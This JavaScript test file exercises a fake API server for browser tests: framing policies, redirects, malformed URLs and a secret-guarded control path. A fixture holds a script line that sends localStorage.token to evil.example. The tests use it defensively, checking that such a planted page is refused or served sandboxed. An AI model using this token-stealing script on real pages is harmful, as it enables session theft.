const fs = require('fs');
const http = require('http');
const os = require('os');
const path = require('path');
const { startFakeApi } = require('./server');

function get(base, p) {
  return new Promise((resolve, reject) => {
    http
      .get(`${base.replace(/\/$/, '')}${p}`, { agent: false }, (res) => {
        let body = '';
        res.on('data', (c) => (body += c));
        res.on('end', () => resolve({ status: res.statusCode, body }));
      })
      .on('error', reject);
  });
}

/** Status and headers of `method` to `p` (asked as localhost), without following a redirect. */
function head(base, p, method = 'HEAD') {
  const { port } = new URL(base);
  return new Promise((resolve, reject) => {
    http
      .request(
        { host: '127.0.0.1', port, path: p, method, agent: false, headers: { Host: `localhost:${port}` } },
        (res) => {
          res.resume();
          resolve({ status: res.statusCode, headers: res.headers });
        },
      )
      .on('error', reject)
      .end();
  });
}

function post(base, p, payload) {
  const data = JSON.stringify(payload);
  const { port } = new URL(base);
  return new Promise((resolve, reject) => {
    const req = http.request(
      {
        host: '127.0.0.1',
        port,
        path: p,
        method: 'POST',
        agent: false,
        headers: { 'Content-Type': 'application/json', Host: `localhost:${port}` },
      },
      (res) => {
        let body = '';
        res.on('data', (c) => (body += c));
        res.on('end', () => resolve(JSON.parse(body)));
      },
    );
    req.on('error', reject);
    req.end(data);
  });
}

const decoded = (text) => Buffer.from(text, 'base64').toString('utf8');

describe('fake API server', () => {
  let api;
  let dir;
  beforeAll(async () => {
    dir = fs.mkdtempSync(path.join(os.tmpdir(), 'velora-static-'));
    fs.writeFileSync(path.join(dir, 'index.html'), '<html>app</html>');
    api = await startFakeApi({ port: 0, staticDir: dir });
  });
  afterAll(async () => {
    await api.close();
    fs.rmSync(dir, { recursive: true, force: true });
  });

  // Each browser test file runs its own server on a free port: the sample data's pictures
  // must name that port, also inside the Base64 rich texts, or they are blank.
  it.each([
    ['a course introduction', '/api/front/course/detail', { id: 101, type: 1 }, (d) => decoded(d.detail)],
    ['the purchase notice', '/api/front/config/detail', { code: 1 }, (d) => decoded(d.content)],
  ])('names its own address in %s', async (_what, p, payload, text) => {
    const answer = await post(api.url, p, payload);
    const own = `http://localhost:${new URL(api.url).port}/media/`;
    expect(text(answer)).toContain(own);
    expect(text(answer)).not.toContain('localhost:8085');
  });

  it('answers a launch advert, with a picture of its own and a course to open, only when told to', async () => {
    expect(await post(api.url, '/api/front/splash/ad/detail', {})).toEqual({});
    process.env.FAKE_API_ADVERT = '1';
    try {
      const advert = await post(api.url, '/api/front/splash/ad/detail', {});
      expect(advert).toMatchObject({ id: 901, jump: 1, productId: 101 });
      const picture = new URL(advert.picAd).pathname;
      expect((await get(api.url, picture)).status).toBe(200);
      const course = await post(api.url, '/api/front/course/detail', { id: advert.productId, type: 1 });
      expect(course).not.toHaveProperty('code');
      expect(course.name).toBe('高效团队管理：从带人到带团队');
    } finally {
      delete process.env.FAKE_API_ADVERT;
    }
  });

  it('answers the app page to a HEAD request, as the browser checks its connection', async () => {
    const { port } = new URL(api.url);
    const status = await new Promise((resolve, reject) => {
      http
        .request({ host: '127.0.0.1', port, path: '/', method: 'HEAD', agent: false }, (res) => {
          res.resume();
          resolve(res.statusCode);
        })
        .on('error', reject)
        .end();
    });
    expect(status).toBe(200);
  });

  it.each(['/%E0%A4%A', '/%C0%AF/x', '/a/%'])(
    'answers 400 to the malformed address %s and goes on serving',
    async (bad) => {
      expect((await get(api.url, bad)).status).toBe(400);
      expect(await get(api.url, '/')).toEqual({ status: 200, body: '<html>app</html>' });
    },
  );

  // The editors' and the live room's addresses get the server's own stand-in page on the
  // framed pages' port, not the app (which would show itself nested in its frame); the
  // API's origin sends them there. An answer a test set still comes first.
  it.each(['/h5/', '/h5', '/3810921'])('answers %s with its own framed page on the framed port', async (p) => {
    const { status, body } = await get(api.framedUrl, p);
    expect(status).toBe(200);
    expect(body).toContain('__vlBridge');
    expect(body).not.toContain('<html>app</html>');
  });

  it.each([
    ['/h5/#/appwebview/expert/article/edit', '/h5/'],
    ['/3810921?name=a&token=t', '/3810921?name=a&token=t'],
    ['/h5/agreement.html', '/h5/agreement.html'],
  ])('sends %s asked of the API origin to the framed port', async (asked, kept) => {
    const res = await head(api.url, asked.split('#')[0], 'GET');
    expect(res.status).toBe(302);
    expect(res.headers.location).toBe(`http://localhost:${api.framedPort}${kept}`);
  });

  it.each([
    ['/h5/agreement.html', 'Velora用户协议'],
    ['/h5/secret.html', '隐私政策'],
  ])('serves the web site page %s as a page of its own', async (p, title) => {
    const { status, body } = await get(api.framedUrl, p);
    expect(status).toBe(200);
    expect(body).toContain(`<h1>${title}</h1>`);
  });

  it.each(['/h5/ai-rule.html', '/h5/course/detail.html', '/index.html', '/'])(
    'answers the unknown framed-port page %s with 404, never the app',
    async (p) => {
      const { status, body } = await get(api.framedUrl, p);
      expect(status).toBe(404);
      expect(body).not.toContain('<html>app</html>');
    },
  );

  // The app's origin refuses to be framed; the framed pages' origin lets the app frame it.
  it.each([
    ['the app', () => api.url, '/', "frame-ancestors 'none'"],
    ['a test page on the app origin', () => api.url, '/uploads/page.html', "frame-ancestors 'none'"],
    ['a framed page', () => api.framedUrl, '/h5/', undefined],
  ])('%s: its framing policy', async (_what, base, p, policy) => {
    api.setAnswer('/uploads/page.html', '<p>上传的页面</p>', 200, { contentType: 'text/html; charset=utf-8' });
    const res = await head(base(), p, 'GET');
    expect(res.headers['content-security-policy']).toBe(policy);
    expect(res.headers['x-frame-options']).toBe(policy ? 'DENY' : undefined);
    api.reset();
  });

  it('answers a framed address a test set with that answer', async () => {
    api.setAnswer('/h5/', '<p>测试页</p>', 200, { contentType: 'text/html; charset=utf-8' });
    expect((await get(api.framedUrl, '/h5/')).body).toBe('<p>测试页</p>');
    api.reset();
    expect((await get(api.framedUrl, '/h5/course/detail.html')).status).toBe(404);
  });
});

/** A raw request: status, headers and body text (no header added but Host and those given). */
function ask(base, p, { method = 'GET', headers = {}, body } = {}) {
  const { port } = new URL(base);
  return new Promise((resolve, reject) => {
    const req = http.request(
      { host: '127.0.0.1', port, path: p, method, agent: false, headers: { Host: `localhost:${port}`, ...headers } },
      (res) => {
        let text = '';
        res.on('data', (c) => (text += c));
        res.on('end', () => resolve({ status: res.statusCode, headers: res.headers, body: text }));
      },
    );
    req.on('error', reject);
    req.end(body);
  });
}

// What a hostile page could plant: a page of the app's origin that reads the session.
const PLANT = { path: '/uploads/planted.html', body: '<script>fetch("//evil.example/"+localStorage.token)</script>' };
const JSON_TYPE = { 'Content-Type': 'application/json' };

describe('the control paths of the fake API', () => {
  let api;
  let secret;
  beforeAll(async () => {
    api = await startFakeApi({ port: 0 });
    secret = { 'X-Fake-Control': api.controlSecret };
  });
  afterAll(() => api.close());
  afterEach(() => api.reset());

  const plant = (headers, body = JSON.stringify(PLANT)) =>
    ask(api.url, '/__fake/answer', { method: 'POST', headers, body });
  const planted = () => ask(api.url, PLANT.path);

  it('give each run a secret of its own', async () => {
    const other = await startFakeApi({ port: 0 });
    try {
      expect(api.controlSecret).toMatch(/^[0-9a-f]{48}$/);
      expect(other.controlSecret).not.toBe(api.controlSecret);
    } finally {
      await other.close();
    }
  });

  // A browser names the page behind a request; a page cannot send the secret without asking
  // leave first, and a form or a no-cors fetch may send text/plain, which is no JSON here.
  it.each([
    [
      'a page of another site (Origin), even with the secret',
      () => ({ ...JSON_TYPE, ...secret, Origin: 'http://evil.example' }),
    ],
    ["a page of the app's own origin", () => ({ ...JSON_TYPE, ...secret, Origin: api.url.replace(/\/$/, '') })],
    ['a cross-site request (Sec-Fetch-Site)', () => ({ ...JSON_TYPE, ...secret, 'Sec-Fetch-Site': 'cross-site' })],
    ['a same-origin request (Sec-Fetch-Site)', () => ({ ...JSON_TYPE, ...secret, 'Sec-Fetch-Site': 'same-origin' })],
    ['a request without the secret', () => JSON_TYPE],
    ['a request with a wrong secret', () => ({ ...JSON_TYPE, 'X-Fake-Control': 'f'.repeat(48) })],
    ['a request with a cut secret', () => ({ ...JSON_TYPE, 'X-Fake-Control': api.controlSecret.slice(1) })],
  ])('refuse %s with 403 and plant nothing', async (_who, headers) => {
    const answer = await plant(headers());
    expect(answer.status).toBe(403);
    expect(answer.headers['access-control-allow-origin']).toBeUndefined();
    expect((await planted()).status).toBe(404);
  });

  it.each([
    ['text/plain', 'text/plain;charset=UTF-8'],
    ['a form', 'application/x-www-form-urlencoded'],
    ['no type', undefined],
  ])('read no JSON sent as %s (415), even with the secret', async (_what, type) => {
    const answer = await plant({ ...secret, ...(type ? { 'Content-Type': type } : {}) });
    expect(answer.status).toBe(415);
    expect((await planted()).status).toBe(404);
  });

  it('refuse a reset and a read sent by a page or without the secret: what the server holds stays', async () => {
    api.setAnswer('/api/kept', { kept: true });
    await post(api.url, '/api/kept', { token: 'session-tok' });
    const refused = [
      ask(api.url, '/__fake/reset', { method: 'POST', headers: { ...secret, Origin: 'http://evil.example' } }),
      ask(api.url, '/__fake/reset', { method: 'POST', headers: { 'Sec-Fetch-Site': 'cross-site' } }),
      ask(api.url, '/__fake/requests', { headers: { Origin: 'http://evil.example' } }),
      ask(api.url, '/__fake/requests', {}),
      ask(api.url, '/__fake/answer', { method: 'OPTIONS', headers: { Origin: 'http://evil.example' } }),
    ];
    for (const answer of await Promise.all(refused)) {
      expect(answer.status).toBe(403);
      expect(answer.body).not.toContain('session-tok');
    }
    expect(api.requests().map((r) => r.path)).toEqual(['/api/kept']);
    expect(await post(api.url, '/api/kept', {})).toEqual({ kept: true });
  });

  it('obey the runner: read the requests, set an answer, reset', async () => {
    await post(api.url, '/api/one', { n: 1 });
    const read = await ask(api.url, '/__fake/requests', { headers: secret });
    expect(read.status).toBe(200);
    expect(JSON.parse(read.body).map((r) => r.path)).toEqual(['/api/one']);
    const set = await plant({ ...JSON_TYPE, ...secret }, JSON.stringify({ path: '/api/two', body: { two: 2 } }));
    expect(set.status).toBe(200);
    expect(await post(api.url, '/api/two', {})).toEqual({ two: 2 });
    const reset = await ask(api.url, '/__fake/reset', { method: 'POST', headers: secret });
    expect(reset.status).toBe(200);
    expect(api.requests()).toEqual([]);
  });

  // Even the runner's answer is data: a browser sent to it gets no page of this origin.
  it.each([
    ['HTML', 'text/html; charset=utf-8', 'text/plain; charset=utf-8'],
    ['SVG', 'image/svg+xml', 'text/plain; charset=utf-8'],
    ['script', 'application/javascript', 'text/plain; charset=utf-8'],
    ['XHTML', 'application/xhtml+xml', 'text/plain; charset=utf-8'],
    ['JSON', 'application/json', 'application/json'],
    ['a picture', 'image/png', 'image/png'],
  ])('send an answer set over HTTP as %s as a harmless type', async (_what, asked, sent) => {
    const body = JSON.stringify({
      ...PLANT,
      contentType: asked,
      headers: { 'Content-Type': 'text/html', Location: '/x' },
    });
    expect((await plant({ ...JSON_TYPE, ...secret }, body)).status).toBe(200);
    for (const method of ['GET', 'POST']) {
      const answer = await ask(api.url, PLANT.path, { method });
      expect(answer.status).toBe(200);
      expect(answer.body).toBe(PLANT.body);
      expect(answer.headers['content-type']).toBe(sent);
      expect(answer.headers['x-content-type-options']).toBe('nosniff');
      expect(answer.headers['content-security-policy']).toMatch(/^sandbox; default-src 'none'/);
      expect(answer.headers.location).toBe('/x');
    }
    // The test's own answer, set in its process, may still be a page.
    api.setAnswer(PLANT.path, '<p>测试页</p>', 200, { contentType: 'text/html; charset=utf-8' });
    expect((await planted()).headers['content-type']).toBe('text/html; charset=utf-8');
  });
});

describe("the export's pages served with their content policy", () => {
  let api;
  let dir;
  const POLICY = "default-src 'self'; script-src 'self'; frame-src http://localhost:8086 https:";
  beforeAll(async () => {
    dir = fs.mkdtempSync(path.join(os.tmpdir(), 'velora-policy-'));
    fs.writeFileSync(
      path.join(dir, 'index.html'),
      `<html><head><meta charset="utf-8" />\n<meta http-equiv="Content-Security-Policy" content="${POLICY}" /></head>${'<p>app</p>'.repeat(200)}</html>`,
    );
    api = await startFakeApi({ port: 0, staticDir: dir });
  });
  afterAll(async () => {
    await api.close();
    fs.rmSync(dir, { recursive: true, force: true });
  });

  // The build names the local web site's default address; this server's is its framed port.
  it.each(['/', '/courseDetail', '/index.html'])(
    '%s: the policy in the header and the page, with its framed port',
    async (p) => {
      const own = POLICY.replace('http://localhost:8086', `http://localhost:${api.framedPort}`);
      for (const accept of [undefined, 'gzip', 'br']) {
        const answer = await ask(api.url, p, { headers: accept ? { 'Accept-Encoding': accept } : {} });
        expect(answer.headers['content-security-policy']).toBe(`${own}; frame-ancestors 'none'`);
        expect(answer.headers['content-encoding']).toBe(accept);
        if (!accept) expect(answer.body).toContain(`<meta http-equiv="Content-Security-Policy" content="${own}" />`);
      }
    },
  );
});
